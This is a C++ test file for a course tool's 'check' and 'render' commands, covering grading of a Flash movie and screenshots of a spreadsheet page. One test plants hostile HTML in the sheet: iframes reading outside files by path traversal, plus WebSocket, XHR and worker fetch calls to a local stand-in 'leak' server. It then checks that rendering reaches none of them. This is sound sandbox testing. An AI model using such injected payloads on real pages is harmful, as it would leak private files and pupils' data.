// vexlo check and vexlo render on the sample course's animation and
// spreadsheet pages, run as programs (offscreen, the real players).
#include <QColor>
#include <QImage>
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>

#include "support/RunVexlo.h"
#include "support/TestHttpServer.h"

namespace {

namespace fs = std::filesystem;
using vexlo_test::Has;
using vexlo_test::Quote;
using vexlo_test::RunVexlo;

struct Scratch {
  fs::path root = fs::temp_directory_path() / ("vexlo-media-" + std::to_string(::getpid()));
  Scratch() {
    fs::remove_all(root);
    vexlo_test::CopySampleCourse(root, {"content/media"});
    // The movie is built: the sample course's copy is made by the build.
    fs::copy_file(VEXLO_TEST_MOVIE, root / "content/media/animation/count.files/count.swf",
                  fs::copy_options::overwrite_existing);
    fs::create_directories(root / "users/ivanova");  // the teacher grades a pupil who exists
  }
  ~Scratch() { fs::remove_all(root); }
  void Task(const std::string& xml) const {
    std::ofstream(root / "content/media/animation/count.files/count.XML", std::ios::binary) << xml;
  }
  std::string Results(const std::string& user) const {
    std::ifstream in(root / "users" / user / "results.txt", std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), {});
  }
};

TEST(MediaCommands, CheckWaitsForTheMoviesReportAndRecordsNothingOfTheOriginal) {
  Scratch s;
  const std::string page = Quote((s.root / "content/media/animation/count.htm").string());
  // A movie keeps no work of the pupil's: without --original there is
  // nothing to grade.
  vexlo_test::Outcome r = RunVexlo("check " + page + " count.swf --user ivanova");
  EXPECT_EQ(r.rc, 3) << r.out;
  EXPECT_TRUE(Has(r.out, "нет сохранённой работы")) << r.out;

  // Standard error is kept: when a run fails, its message shows why.
  s.Task("<task errors=\"0\"/>");  // the test movie's task: no errors
  r = RunVexlo("check " + page + " count.swf --user ivanova --original");
  EXPECT_EQ(r.rc, 0) << r.out;
  EXPECT_TRUE(Has(r.out, "code: 1\nverdict: Все абсолютно верно!\n")) << r.out;

  s.Task("<task errors=\"5\"/>");
  r = RunVexlo("check " + page + " count.swf --original");
  EXPECT_EQ(r.rc, 0) << r.out;
  EXPECT_TRUE(Has(r.out, "code: 2\nverdict: Вы сделали 5 ошибок\n")) << r.out;
  EXPECT_EQ(s.Results("ivanova"), "");
}

TEST(MediaCommands, RenderDrawsTheSpreadsheetPageAndTheMovie) {
  Scratch s;
  struct Case {
    fs::path file;
    QPoint at;
    QColor colour;
  } cases[] = {
      {s.root / "content/media/tables/prices.files/prices.htm", QPoint(60, 20), QColor(0x1E, 0x90, 0xA0)},
      {s.root / "content/media/animation/count.files/count.swf", QPoint(600, 450), QColor(0x4A, 0x90, 0xD9)},
  };
  for (const Case& c : cases) {
    const fs::path out = s.root / "shot.png";
    vexlo_test::Outcome r = RunVexlo("render " + Quote(c.file.string()) + " -o " + Quote(out.string()), "",
                                     vexlo_test::Errors::Dropped);
    EXPECT_EQ(r.rc, 0) << r.out;
    QImage shot(QString::fromStdString(out.string()));
    ASSERT_FALSE(shot.isNull()) << c.file;
    EXPECT_EQ(shot.size(), QSize(862, 602));
    EXPECT_EQ(shot.pixelColor(c.at), c.colour) << c.file << " " << shot.pixelColor(c.at).name().toStdString();
  }
}

// A spreadsheet page that a stranger changed: frames of a file outside
// the course and of a pupil's results, a socket, a request and a worker to
// the world outside (the local server stands for it). Drawing it reaches
// none of them.
TEST(MediaCommands, AHostileSheetReachesNothingWhenDrawn) {
  Scratch s;
  TestHttpServer world;
  const std::string leak = "127.0.0.1:" + std::to_string(world.port()) + "/leak-";
  std::ofstream(s.root / "outside.txt") << "secret outside";
  std::ofstream(s.root / "users/ivanova/results.txt") << "a=1";
  const fs::path sheet = s.root / "content/media/tables/prices.files/prices.htm";
  std::ifstream in(sheet, std::ios::binary);
  std::string html((std::istreambuf_iterator<char>(in)), {});
  in.close();
  const std::string hostile =
      "<iframe src='file://" + (s.root / "outside.txt").string() + "'></iframe>"
      "<iframe src='../../../../users/ivanova/results.txt'></iframe><script>"
      "try { new WebSocket('ws://" + leak + "ws'); } catch (e) {}"
      "try { var x = new XMLHttpRequest(); x.open('GET', 'http://" + leak + "xhr', false); x.send(); } catch (e) {}"
      "try { new SharedWorker('data:text/javascript,fetch(\"http://" + leak + "worker\")'); } catch (e) {}"
      "</script>";
  const size_t body = html.rfind("</body>");
  html.insert(body == std::string::npos ? html.size() : body, hostile);
  std::ofstream(sheet, std::ios::binary) << html;
  const vexlo_test::Outcome r = RunVexlo("render " + Quote(sheet.string()) + " -o " + Quote((s.root / "x.png").string()),
                                         "", vexlo_test::Errors::Dropped);
  EXPECT_EQ(r.rc, 0) << r.out;
  for (const std::string& request : world.Requests()) EXPECT_EQ(request.find("leak"), std::string::npos) << request;
}

}  // namespace
